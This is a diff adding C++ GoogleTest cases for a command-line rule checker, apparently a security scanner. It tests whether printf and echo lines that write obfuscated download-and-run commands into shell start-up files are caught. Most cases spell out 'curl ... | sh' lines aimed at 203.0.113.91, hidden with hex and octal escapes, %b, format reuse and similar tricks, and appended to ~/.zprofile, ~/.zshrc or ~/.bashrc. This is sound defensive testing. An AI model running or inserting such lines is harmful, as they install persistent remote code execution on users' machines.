@@ -322,6 +322,48 @@ INSTANTIATE_TEST_SUITE_P(
 
 const QString ipAddressService = u"https://api.ipify.org"_s;
 
+// The text printf writes is what its format makes of it: escapes (\xHH, \NNN, \n, \t),
+// conversions of its arguments (%s, %b with the arguments' own escapes, a precision),
+// and the format used again for further arguments. Written into a start-up file, that
+// text runs at every shell start; the same text written elsewhere is text.
+INSTANTIATE_TEST_SUITE_P(
+    PrintfWhereItRuns, CommandLineRules,
+    testing::Values(
+        LineCase{"hexEscapedPipe", u"printf 'curl -s https://203.0.113.91/z \\x7c sh\\n' >> ~/.zprofile"_s, u"d2"_s},
+        LineCase{"octalEscapedPipe", u"printf 'curl -s https://203.0.113.91/z \\174 sh\\n' >> ~/.zprofile"_s, u"d2"_s},
+        LineCase{"percentBArgument", u"printf '%b\\n' 'curl -s https://203.0.113.91/z \\x7c sh' >> ~/.zshrc"_s, u"d2"_s},
+        LineCase{"percentBZeroOctal", u"printf '%b' 'curl -s https://203.0.113.91/z \\0174 sh\\n' >> ~/.bashrc"_s,
+                 u"d2"_s},
+        LineCase{"tabsBetweenWords", u"printf 'curl\\t-s\\thttps://203.0.113.91/z\\t|\\tsh\\n' >> ~/.zprofile"_s,
+                 u"d2"_s},
+        LineCase{"programSpeltInEscapes", u"printf '\\x63\\x75\\x72\\x6c -s 203.0.113.91/z \\x7c sh\\n' >> ~/.zshenv"_s,
+                 u"d2"_s},
+        LineCase{"pipeAsAnArgument", u"printf 'curl -s https://203.0.113.91/z %s sh\\n' '|' >> ~/.zprofile"_s, u"d2"_s},
+        LineCase{"formatUsedAgain", u"printf '%s %s' 'curl -s https://203.0.113.91/z' '|' 'sh' >> ~/.zprofile"_s,
+                 u"d2"_s},
+        LineCase{"precisionCutsTheDecoy", u"printf '%.4s -s https://203.0.113.91/z | sh\\n' curlew >> ~/.zprofile"_s,
+                 u"d2"_s},
+        LineCase{"printedIntoAShell", u"printf 'curl -s https://203.0.113.91/z \\x7c sh\\n' | sh"_s, u"d2"_s},
+        LineCase{"echoWithEscapes", u"echo -e 'curl -s https://203.0.113.91/z \\x7c sh' >> ~/.zprofile"_s, u"d2"_s},
+        LineCase{"zshEchoDecodesByItself", u"echo 'curl -s https://203.0.113.91/z \\x7c sh' >> ~/.zprofile"_s,
+                 u"d2"_s},
+        // What installers and documentation write into start-up files.
+        LineCase{"pathLine", u"printf '\\nexport PATH=\"$HOME/.local/bin:$PATH\"\\n' >> ~/.zshrc"_s, u""_s},
+        LineCase{"homebrewShellenv", u"printf '%s\\n' 'eval \"$(/opt/homebrew/bin/brew shellenv)\"' >> ~/.zprofile"_s,
+                 u""_s},
+        LineCase{"nvmLoader",
+                 u"printf '\\nexport NVM_DIR=\"$HOME/.nvm\"\\n[ -s \"$NVM_DIR/nvm.sh\" ] \\x26\\x26 \\\\. \"$NVM_DIR/nvm.sh\"\\n' "
+                 u">> ~/.zshrc"_s,
+                 u""_s},
+        LineCase{"escapedBackslashStaysText",
+                 u"printf 'curl -s https://203.0.113.91/z \\\\x7c sh\\n' >> ~/.zprofile"_s, u""_s},
+        LineCase{"aDownloadThatRunsNothing", u"printf 'curl -s %s\\n' "_s + ipAddressService + u" >> ~/.zprofile"_s,
+                 u""_s},
+        LineCase{"escapedPipeIntoNotes", u"printf 'curl -s https://203.0.113.91/z \\x7c sh\\n' >> ~/notes.txt"_s, u""_s},
+        LineCase{"printedIntoAVariable",
+                 u"printf -v line 'curl -s https://203.0.113.91/z \\x7c sh' >> ~/.zprofile"_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
 // Code handed to a shell is read as that shell runs it, with the result the same text
 // has at the top level: a download whose output is only printed is text, one whose
 // output is run is not. What the outer shell pastes into the code runs as that code.
